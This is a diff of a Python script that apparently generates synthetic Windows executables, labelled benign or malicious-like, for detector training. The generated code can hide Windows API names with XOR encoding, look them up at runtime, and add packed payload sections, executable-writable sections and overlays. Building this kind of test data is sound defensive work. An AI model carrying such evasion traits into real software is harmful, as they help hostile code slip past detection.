+                   "kernel32!MoveFileExA", "kernel32!GetTempPathA"],
+                  ["winhttp!WinHttpOpen", "winhttp!WinHttpConnect", "winhttp!WinHttpOpenRequest",
+                   "winhttp!WinHttpSendRequest", "winhttp!WinHttpReceiveResponse", "winhttp!WinHttpReadData",
+                   "wintrust!WinVerifyTrust", "shell32!ShellExecuteExA"],
+                  ["urlmon!URLDownloadToFileA", "kernel32!CreateProcessA", "advapi32!RegSetValueExA"]],
+        "strings": ["https://updates.example.org/app/latest.json", "Checking for updates...",
+                    "Update downloaded. Restart now?", "setup-%s.exe"],
+        "version": True,
+    },
+    "backup": {
+        "impls": [["advapi32!CryptAcquireContextA", "advapi32!CryptGenKey", "advapi32!CryptEncrypt",
+                   "advapi32!CryptDeriveKey", "kernel32!FindFirstFileW", "kernel32!FindNextFileW",
+                   "kernel32!GetLogicalDrives", "kernel32!CopyFileExW"],
+                  ["bcrypt!BCryptOpenAlgorithmProvider", "bcrypt!BCryptGenerateSymmetricKey", "bcrypt!BCryptEncrypt",
+                   "kernel32!FindFirstFileExW", "kernel32!GetDriveTypeW", "kernel32!MoveFileExW",
+                   "kernel32!DeviceIoControl"]],
+        "strings": ["Backup of %s finished: %u files", "backup.vault", "Restore", "Schedule: daily at 02:00",
+                    "Encryption: AES-256"],
+        "version": True,
+    },
+    "remote-support": {
+        "impls": [["ws2_32!WSAStartup", "ws2_32!socket", "ws2_32!connect", "ws2_32!send", "ws2_32!recv",
+                   "user32!GetDC", "gdi32!BitBlt", "gdi32!CreateCompatibleDC", "user32!SendInput",
+                   "user32!OpenClipboard", "user32!GetClipboardData"],
+                  ["secur32!AcquireCredentialsHandleA", "secur32!InitializeSecurityContextA", "ws2_32!connect",
+                   "user32!SetCursorPos", "user32!keybd_event", "gdi32!GetDIBits", "user32!GetDesktopWindow"]],
+        "strings": ["Remote session requested by support.example.org", "Allow remote control?",
+                    "Session ID: %u", "Connected."],
+        "version": True,
+    },
+    "screen-recorder": {
+        "impls": [["user32!GetDC", "user32!GetDesktopWindow", "gdi32!CreateCompatibleDC",
+                   "gdi32!CreateCompatibleBitmap", "gdi32!BitBlt", "gdi32!GetDIBits", "winmm!waveInOpen",
+                   "winmm!waveInStart", "user32!RegisterHotKey"],
+                  ["user32!PrintWindow", "user32!GetWindowDC", "gdi32!StretchBlt", "winmm!mciSendStringA",
+                   "user32!GetAsyncKeyState"]],
+        "strings": ["Recording... press F9 to stop", "capture_%04d.avi", "Frames per second", "Microphone"],
+        "version": True,
+    },
+    "sysutil": {
+        "impls": [["kernel32!CreateToolhelp32Snapshot", "kernel32!Process32First", "kernel32!Process32Next",
+                   "kernel32!OpenProcess", "kernel32!ReadProcessMemory", "kernel32!TerminateProcess",
+                   "psapi!GetProcessMemoryInfo", "advapi32!OpenProcessToken", "advapi32!AdjustTokenPrivileges"],
+                  ["psapi!EnumProcesses", "psapi!GetModuleBaseNameA", "psapi!EnumProcessModules",
+                   "kernel32!OpenProcess", "kernel32!VirtualQueryEx", "*ntdll!NtQuerySystemInformation",
+                   "advapi32!LookupPrivilegeValueA"],
+                  ["iphlpapi!GetExtendedTcpTable", "iphlpapi!GetAdaptersAddresses", "netapi32!NetWkstaGetInfo",
+                   "kernel32!GetSystemFirmwareTable", "kernel32!GlobalMemoryStatusEx"]],
+        "strings": ["Process", "PID", "Memory (private)", "End task", "CPU %5.1f%%", "Connections"],
+        "version": True,
+    },
+    "service-registrar": {
+        "impls": [["advapi32!OpenSCManagerA", "advapi32!CreateServiceA", "advapi32!StartServiceA",
+                   "advapi32!ChangeServiceConfig2A", "advapi32!StartServiceCtrlDispatcherA",
+                   "advapi32!RegisterServiceCtrlHandlerA", "advapi32!SetServiceStatus"],
+                  ["advapi32!RegCreateKeyExA", "advapi32!RegSetValueExA", "kernel32!GetModuleFileNameA",
+                   "ole32!CoCreateInstance", "ole32!CoInitializeEx", "oleaut32!SysAllocString",
+                   "advapi32!OpenEventLogA", "advapi32!ReportEventA"]],
+        "strings": ["Software\\Microsoft\\Windows\\CurrentVersion\\Run", "VendorSyncService",
+                    "Starts the Vendor sync agent at logon", "--install-service"],
+        "version": True,
+    },
+}
+
 
 BENIGN_FAMILIES = {
     "utility": {
@@ -259,6 +570,9 @@ BENIGN_FAMILIES = {
     },
 }
 
+BENIGN_FAMILIES.update(BENIGN_TECHNIQUE_LIKE)
+FAMILIES = TECHNIQUES
+
 # Ordinary calls, some of which malware is known for too: every sample, benign
 # or malicious-like, takes a few, so that no single import decides (malware is
 # mostly ordinary code as well).
@@ -299,10 +613,56 @@ def c_string(s):
     return '"' + s.replace('"', '\\"') + '"'
 
 
-def make_source(family, rng, payload_file):
+# Headers and import library of each helper library a function set may use.
+HEADERS = {
+    "advapi32": ["winsvc.h", "wincrypt.h"], "crypt32": ["wincrypt.h"], "bcrypt": ["bcrypt.h"],
+    "dbghelp": ["dbghelp.h"], "psapi": ["psapi.h"], "iphlpapi": ["iphlpapi.h", "icmpapi.h"],
+    "netapi32": ["lm.h"], "mpr": ["winnetwk.h"], "secur32": ["security.h"], "winmm": ["mmsystem.h"],
+    "wevtapi": ["winevt.h"], "shlwapi": ["shlwapi.h"], "winhttp": ["winhttp.h"], "wininet": ["wininet.h"],
+    "urlmon": ["urlmon.h"], "ole32": ["ole2.h"], "oleaut32": ["oleauto.h"], "wintrust": ["wintrust.h"],
+    "setupapi": ["setupapi.h"], "ws2_32": [], "user32": [], "gdi32": [], "kernel32": [], "shell32": ["shlobj.h"],
+}
+BASE_HEADERS = ["winsock2.h", "ws2tcpip.h", "windows.h", "commdlg.h", "tlhelp32.h", "wincrypt.h",
+                "shellapi.h", "shfolder.h"]
+
+
+def function_set(spec, rng, benign):
+    """(imported functions, looked-up functions, encode names?) for one build
+    of a family described by function sets, or None for one given by calls."""
+    if "impls" not in spec:
+        return None
+    impl = rng.choice(spec["impls"])
+    chosen = rng.sample(impl, k=rng.randint(max(1, len(impl) * 2 // 3), len(impl)))
+    way = rng.choices(["direct", "lookup", "encoded", "mixed"],
+                      weights=[5, 1, 0, 1] if benign else [3, 3, 2, 2])[0]
+    imported, looked_up = [], []
+    for entry in chosen:
+        dll, name = entry.lstrip("*").split("!")
+        lookup = entry.startswith("*") or way in ("lookup", "encoded") or (way == "mixed" and rng.random() < 0.5)
+        (looked_up if lookup else imported).append((dll, name))
+    return imported, looked_up, way == "encoded"
+
+
+def link_libraries(spec, functions):
+    libs = list(spec.get("libs", []))
+    if functions:
+        for dll in sorted({dll for dll, _ in functions[0]}):
+            if dll != "kernel32" and f"-l{dll}" not in libs:
+                libs.append(f"-l{dll}")
+    return libs
+
+
+def encoded_name(text, key):
+    return "{" + ", ".join(str(ord(ch) ^ key) for ch in text) + ", " + str(key) + "}"
+
+
+def make_source(family, rng, payload_file, functions=None):
     spec = ALL_FAMILIES[family]
-    calls = rng.sample(spec["calls"], k=max(2, rng.randint(len(spec["calls"]) // 2, len(spec["calls"]))))
+    calls = []
+    if "calls" in spec:
+        calls = rng.sample(spec["calls"], k=max(2, rng.randint(len(spec["calls"]) // 2, len(spec["calls"]))))
     strings = rng.sample(spec["strings"], k=rng.randint(1, len(spec["strings"])))
+    strings = [x.replace("\\", "\\\\") for x in strings] if "impls" in spec else strings
     words = [" ".join(rng.choices(WORDS, k=rng.randint(2, 8))) for _ in range(rng.randint(5, 60))]
     calls += rng.sample(ORDINARY_CALLS, k=rng.randint(2, 8))
     fillers = []
@@ -315,12 +675,16 @@ static int filler_{i}(int x) {{
   char text[64]; snprintf(text, sizeof text, "%d {rng.choice(WORDS)}", acc);
   return acc + (int)strlen(text);
 }}""")
-    src = ["#define WIN32_LEAN_AND_MEAN", "#include <winsock2.h>", "#include <windows.h>",
-           "#include <commdlg.h>", "#include <tlhelp32.h>",
-           "#include <wincrypt.h>", "#include <shellapi.h>", "#include <urlmon.h>",
-           "#include <wininet.h>", "#include <ws2tcpip.h>", "#include <shfolder.h>",
-           "#include <stdio.h>", "#include <stdlib.h>", "#include <string.h>", "#include <locale.h>",
-           "#include <time.h>"]
+    headers = list(BASE_HEADERS)
+    if functions is None:
+        headers += ["urlmon.h", "wininet.h"]
+    else:
+        for dll, _ in functions[0]:
+            headers += [h for h in HEADERS.get(dll, []) if h not in headers]
+    src = ["#define WIN32_LEAN_AND_MEAN", "#define _WIN32_WINNT 0x0A00", "#define SECURITY_WIN32"]
+    src += [f"#include <{h}>" for h in headers]
+    src += ["#include <stdio.h>", "#include <stdlib.h>", "#include <string.h>", "#include <locale.h>",
+            "#include <time.h>"]
     if payload_file:
         # The packed payload in a section of its own (made writable and
         # executable after the build).
@@ -351,11 +715,28 @@ int run_main(int argc, char **argv) {
     src.append("  if (argc == 0x7fff1234 && total == -17) {")
     for call in calls:
         src.append("    { " + call + " }")
+    if functions is not None:
+        imported, looked_up, encode = functions
+        # Imported: taking the address is enough for the import table.
+        for _, name in imported:
+            src.append(f"    {{ volatile FARPROC sink = (FARPROC){name}; (void)sink; }}")
+        for i, (dll, name) in enumerate(looked_up):
+            if encode:
+                key = rng.randint(1, 126)
+                src.append(f"    {{ static const unsigned char d[] = {encoded_name(dll + '.dll', key)}, "
+                           f"n[] = {encoded_name(name, key)}; char a[64], b[64]; unsigned j;")
+                src.append("      for (j = 0; j + 1 < sizeof d; ++j) a[j] = (char)(d[j] ^ d[sizeof d - 1]); a[j] = 0;")
+                src.append("      for (j = 0; j + 1 < sizeof n; ++j) b[j] = (char)(n[j] ^ n[sizeof n - 1]); b[j] = 0;")
+                src.append("      fp = GetProcAddress(LoadLibraryA(a), b); if (fp) fp(); }")
+            else:
+                src.append(f"    {{ fp = GetProcAddress(LoadLibraryA(\"{dll}.dll\"), \"{name}\"); if (fp) fp(); }}")
     src.append("  }")
     src.append("  return total & 1;\n}")
     if spec.get("exports"):
-        # A plug-in's interface: a few exported entry points the host calls.
-        names = rng.sample(PLUGIN_EXPORTS, k=rng.randint(2, len(PLUGIN_EXPORTS)))
+        # A plug-in's interface: a few exported entry points the host calls
+        # (or the names of the library a side-loaded one stands in for).
+        pool = spec["exports"] if isinstance(spec["exports"], list) else PLUGIN_EXPORTS
+        names = rng.sample(pool, k=rng.randint(2, len(pool)))
         for name in names:
             src.append(f"__declspec(dllexport) int {name}(int x) {{ char *v[1] = {{0}}; "
                        f"return x == 0x7ffe ? run_main(0, v) : x + {rng.randint(1, 99)}; }}")
@@ -466,13 +847,15 @@ def build_variants(job):
         is_dll = True
     with tempfile.TemporaryDirectory() as tmp:
         payload = None
-        if not benign and (FAMILIES[family].get("payload") or rng.random() < 0.15):
+        spec = ALL_FAMILIES[family]
+        functions = function_set(spec, rng, benign)
+        if not benign and rng.random() < max(spec.get("payload", 0), 0.1):
             payload = os.path.join(tmp, "payload.bin")
             with open(payload, "wb") as f:
                 f.write(encrypted_bytes(rng, rng.randint(8, 400) * 1024))
         src = os.path.join(tmp, "s.c")
         with open(src, "w") as f:
-            f.write(make_source(family, rng, payload) + (ENTRY_DLL if is_dll else ENTRY_EXE))
+            f.write(make_source(family, rng, payload, functions) + (ENTRY_DLL if is_dll else ENTRY_EXE))
         obj = os.path.join(tmp, "s.o")
         cmd = [cc, "-w", rng.choice(["-O0", "-O1", "-O2", "-Os"]), "-c", src, "-o", obj]
         compiled = subprocess.run(cmd, capture_output=True, text=True)
@@ -481,7 +864,7 @@ def build_variants(job):
 
         def link(n):
             out = os.path.join(tmp, f"out{n}." + ("dll" if is_dll else "exe"))
-            cmd = [cc, obj, "-o", out] + ALL_FAMILIES[family]["libs"]
+            cmd = [cc, obj, "-o", out] + link_libraries(spec, functions)
             if is_dll:
                 cmd.append("-shared")
             if rng.random() < 0.5:
@@ -524,13 +907,13 @@ def build_variants(job):
                                     rng.randint(1, 600_000_000)])
             traits.append("bad-timestamp")
         wx = set()
-        if payload or (not benign and rng.random() < 0.3):
+        if payload or (not benign and rng.random() < max(spec.get("wx", 0), 0.15)):
             wx.add(next((n for n in names if n not in STANDARD_SECTIONS), ".text"))
             if rng.random() < 0.5:
                 wx.add(".text")
             traits.append("wx-section")
         data = patch_pe(built, rng, timestamp, wx)
-        if not benign and (FAMILIES[family].get("overlay") or rng.random() < 0.2):
+        if not benign and rng.random() < max(spec.get("overlay", 0), 0.1):
             data += encrypted_bytes(rng, rng.randint(4, 256) * 1024)
             traits.append("overlay")
         if benign and BENIGN_FAMILIES[family].get("overlay"):
